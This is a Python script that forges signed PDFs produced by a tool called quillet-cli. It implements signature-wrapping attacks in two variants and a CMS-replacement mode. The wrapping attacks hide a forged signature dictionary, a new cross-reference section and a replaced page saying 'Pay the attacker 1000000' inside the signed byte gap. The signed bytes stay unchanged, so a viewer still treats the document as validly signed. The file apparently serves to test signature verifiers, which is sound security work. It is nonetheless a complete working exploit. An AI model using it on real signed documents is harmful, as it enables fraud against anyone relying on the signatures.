#!/usr/bin/env python3
"""Attacks on a signed PDF, made from a file that quillet-cli signed with one classic update.

    forge_signature.py wrap-literal  IN OUT
    forge_signature.py wrap-indirect IN OUT
    forge_signature.py replace-cms   IN OUT CMS.der

Signature wrapping (Mladenov et al., CCS 2019): the second signed part moves further down, and
the gap that opens holds a new signature dictionary with the same byte range values shifted, the
same CMS as its Contents (as a literal string, or as an indirect literal string), a replaced page content stream, and a cross-reference section
at the offset the moved part's startxref names. The signed bytes stay byte-identical; the gap
begins with "<", ends with ">" and is twice the Contents value plus two long.

replace-cms puts another DER blob into the signature's Contents placeholder (zero-padded), the
byte range untouched.
"""
import re
import sys


def signature_layout(data):
    m = list(re.finditer(rb"/ByteRange \[0 (\d+) (\d+) (\d+)\s*\]", data))[-1]
    a, b, c = (int(x) for x in m.groups())
    if b + c != len(data) or data[a:a + 1] != b"<" or data[b - 1:b] != b">":
        sys.exit("not a file signed by one final update")
    start = data.rfind(b" obj", 0, a)
    head = data.rfind(b"\n", 0, start) + 1
    number = int(data[head:start].split()[0])
    return a, b, c, number, head


def pdf_literal(raw):
    # Line ends inside a literal string read as LF (ISO 32000-1 §7.3.4.2): escape them too.
    out = raw.replace(b"\\", b"\\\\").replace(b"(", b"\\(").replace(b")", b"\\)")
    return b"(" + out.replace(b"\r", b"\\r").replace(b"\n", b"\\n") + b")"


def der_length(der):
    if der[1] < 0x80:
        return 2 + der[1]
    n = der[1] & 0x7F
    return 2 + n + int.from_bytes(der[2:2 + n], "big")


def wrap(data, mode):
    a, b, c, sig_number, sig_head = signature_layout(data)
    cms_hex = data[a + 1:b - 1]
    cms = bytes.fromhex(cms_hex.decode())
    cms = cms[:der_length(cms)]
    suffix = data[b:]
    old_xref = int(re.findall(rb"startxref\s+(\d+)", suffix)[-1])
    table = suffix[old_xref - b:]
    assert table.startswith(b"xref"), "the signed revision must end with a classic table"
    trailer = table[table.index(b"trailer"):table.index(b"startxref")]
    prev = re.search(rb"/Prev (\d+)", trailer)
    entries = {}
    lines = table[4:table.index(b"trailer")].split(b"\n")
    i = 0
    while i < len(lines):
        head = lines[i].split()
        i += 1
        if len(head) != 2:
            continue
        first, count = int(head[0]), int(head[1])
        for k in range(count):
            entries[first + k] = lines[i].strip()
            i += 1
    page_contents = int(re.search(rb"/Contents (\d+) 0 R", data).group(1))

    # The gap: "<", the new objects, padding up to the old cross-reference offset, the new
    # section there, padding, ">". Its length is fixed once the literal's size is known.
    gap_len = (old_xref - a) + 1200
    gap_len += gap_len % 2
    value_len = (gap_len - 2) // 2
    # The forged dictionary keeps everything of the signed one but Contents and ByteRange.
    signed_dict = data[data.index(b"<<", sig_head):a] + b"@@CONTENTS@@" + suffix[:suffix.index(b"endobj")]
    new_b = a + gap_len
    signed_dict = re.sub(rb"/ByteRange \[[^\]]*\]", b"/ByteRange [0 %d %d %d]" % (a, new_b, c), signed_dict)
    signed_dict = signed_dict.replace(b"/Contents @@CONTENTS@@", b"@@CONTENTS@@")
    padded = cms + b"\0" * (value_len - len(cms))
    objects = []
    extra = None
    if mode == "wrap-literal":
        contents = b"/Contents " + pdf_literal(padded)
    else:
        extra = max(entries) + 1
        contents = b"/Contents %d 0 R" % extra
    objects.append((sig_number, signed_dict.replace(b"@@CONTENTS@@", contents)))
    if extra is not None:
        objects.append((extra, pdf_literal(padded)))
    text = b"BT /F1 24 Tf 72 720 Td (Pay the attacker 1000000) Tj ET"
    objects.append((page_contents, b"<< /Length %d >>\nstream\n%s\nendstream" % (len(text), text)))

    body = bytearray(b"<\n")
    offsets = {}
    for number, obj in objects:
        offsets[number] = a + len(body)
        body += b"%d 0 obj\n%s\nendobj\n" % (number, obj)
    if a + len(body) > old_xref:
        sys.exit("the forged objects do not fit before the old cross-reference offset")
    body += b" " * (old_xref - a - len(body))
    shift = new_b - b
    for number, entry in list(entries.items()):
        off, gen, kind = entry.split()
        if kind == b"n" and int(off) >= b:
            entries[number] = b"%010d %s n" % (int(off) + shift, gen)
    for number, offset in offsets.items():
        entries[number] = b"%010d 00000 n" % offset
    section = bytearray(b"xref\n")
    for number in sorted(entries):
        section += b"%d 1\n%s\r\n" % (number, entries[number])
    size = max(max(entries) + 1, int(re.search(rb"/Size (\d+)", trailer).group(1)))
    new_trailer = re.sub(rb"/Size \d+", b"/Size %d" % size, trailer)
    if prev is None:
        sys.exit("the signed revision has no /Prev")
    section += new_trailer + b"startxref\n%d\n%%%%EOF\n" % old_xref
    body += section
    if len(body) > gap_len - 1:
        sys.exit("the forged section does not fit into the gap")
    body += b" " * (gap_len - 1 - len(body)) + b">"
    assert len(body) == gap_len
    return data[:a] + bytes(body) + suffix


def replace_cms(data, der):
    a, b, _, _, _ = signature_layout(data)
    room = (b - a - 2) // 2
    if len(der) > room:
        sys.exit("the new CMS does not fit")
    value = (der + b"\0" * (room - len(der))).hex().encode()
    return data[:a + 1] + value + data[b - 1:]


def main():
    mode, src, dst = sys.argv[1:4]
    data = open(src, "rb").read()
    if mode == "replace-cms":
        out = replace_cms(data, open(sys.argv[4], "rb").read())
    else:
        out = wrap(data, mode)
    open(dst, "wb").write(out)


if __name__ == "__main__":
    main()
